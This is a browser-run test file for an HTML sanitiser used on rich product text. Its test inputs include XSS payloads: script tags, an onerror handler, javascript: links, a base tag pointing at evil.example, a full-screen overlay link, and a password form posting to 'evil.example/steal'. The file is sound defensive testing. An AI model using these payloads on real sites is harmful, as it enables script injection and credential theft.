// The sanitiser needs a real DOM, so it runs in the browser: bundled on its own and loaded into a
// blank page (no app, no server).
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { build, type Rolldown } from 'vite'
import type { Page } from 'playwright-core'
import { closeBrowser, launch } from './browser'

/**
 * One page serves all the cases. It is set before the first of them and holds nothing but the
 * bundled sanitiser.
 */
let page: Page

beforeAll(async () => {
  // Built in memory, without the project's own Vite configuration. The `iife` format puts the
  // exports on a global called `richText`, which a plain script tag can load and the calls below
  // can reach.
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: 'src/components/sanitize-rich-text.ts', formats: ['iife'], name: 'richText' },
    },
  })
  // Vite returns one output or an array of them, depending on the formats asked for. With a single
  // format, the first output's first chunk is the whole bundle.
  const [result] = (Array.isArray(out) ? out : [out]) as Rolldown.RolldownOutput[]
  page = await (await launch()).newPage()
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ content: result.output[0].code })
})

afterAll(closeBrowser)

/**
 * The inner function is sent to the browser as source and can't see variables of this module. The
 * text therefore travels as an argument, and the result comes back as a string.
 */
const sanitize = (html: string) =>
  page.evaluate(
    (input) =>
      (
        window as unknown as { richText: { sanitizeRichText(html: string): string } }
      ).richText.sanitizeRichText(input),
    html,
  )

describe('rich text sanitising', () => {
  it.each([
    ['a script', '<p>好物<script>alert(1)</script></p>', '<p>好物</p>'],
    [
      'an event handler',
      '<img src="/pic/a.png" onerror="alert(1)">',
      '<img src="/pic/a.png" alt="" loading="lazy" decoding="async">',
    ],
    ['a javascript: address', '<a href="javascript:alert(1)">看看</a>', '<a>看看</a>'],
    ['a style element', '<p>详情</p><style>body{display:none}</style>', '<p>详情</p>'],
    ['a frame', '<iframe src="https://example.test/"></iframe><p>详情</p>', '<p>详情</p>'],
    ['a script inside SVG', '<svg><script>alert(1)</script></svg>', '<svg></svg>'],
    [
      'a form with its fields and button',
      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><textarea></textarea><select><option></option></select><button>登录</button></form><p>详情</p>',
      // the words stay as text, the controls go
      '登录<p>详情</p>',
    ],
    [
      'a button that leaves the app',
      '<button onclick="location.href=\'/wx/home/index\'">去看看</button>',
      '去看看',
    ],
    ['a lone input', '<p>数量<input value="1"></p>', '<p>数量</p>'],
    ['an object', '<object data="/pic/a.swf"></object><p>详情</p>', '<p>详情</p>'],
    ['an embed', '<embed src="/pic/a.swf"><p>详情</p>', '<p>详情</p>'],
    [
      'a base address',
      '<base href="https://evil.example/"><a href="/x">看看</a>',
      '<a href="/x" target="_blank" rel="noopener noreferrer">看看</a>',
    ],
    [
      'a link laid over the whole app',
      '<a href="https://x.test/" style="position: fixed; inset: 0; z-index: 2147483647">领取</a>',
      '<a href="https://x.test/" target="_blank" rel="noopener noreferrer">领取</a>',
    ],
    [
      'the placing and sizing in a style, keeping its colour',
      '<p style="color: red; position: absolute; top: 0; left: 0; transform: scale(9); width: 3000px">红色</p>',
      '<p style="color: red;">红色</p>',
    ],
  ])('drops %s', async (_case, html, expected) => {
    expect(await sanitize(html)).toBe(expected)
  })

  // The other half of the rule: plain formatting, inline colour and tables must come through
  // character for character, so input and expected text are the same.
  it.each([
    ['formatting', '<p style="color: red;"><b>粗</b><em>斜</em><br>下一行</p>'],
    ['a table', '<table><tbody><tr><td>规格</td><td>500g</td></tr></tbody></table>'],
  ])('keeps %s', async (_case, html) => {
    expect(await sanitize(html)).toBe(html)
  })

  // An `alt` that is there is kept; the picture without one, above, is given an empty one. The
  // loading attributes are added after those already present.
  it('keeps a named picture and makes it load lazily', async () => {
    expect(await sanitize('<img src="/pic/a.png" alt="商品图" width="750">')).toBe(
      '<img src="/pic/a.png" alt="商品图" width="750" loading="lazy" decoding="async">',
    )
  })

  // The `&amp;` remains because the result is markup again, where an ampersand in an attribute is
  // written escaped. `rel` goes along with `target`, so the opened page gets no handle on the app.
  it('opens an ordinary link beside the app, never in its place', async () => {
    expect(await sanitize('<a href="https://shop.test/item?id=1&amp;x=2">去看看</a>')).toBe(
      '<a href="https://shop.test/item?id=1&amp;x=2" target="_blank" rel="noopener noreferrer">去看看</a>',
    )
  })

  it('gives empty text for nothing', async () => {
    expect(await sanitize('')).toBe('')
  })
})
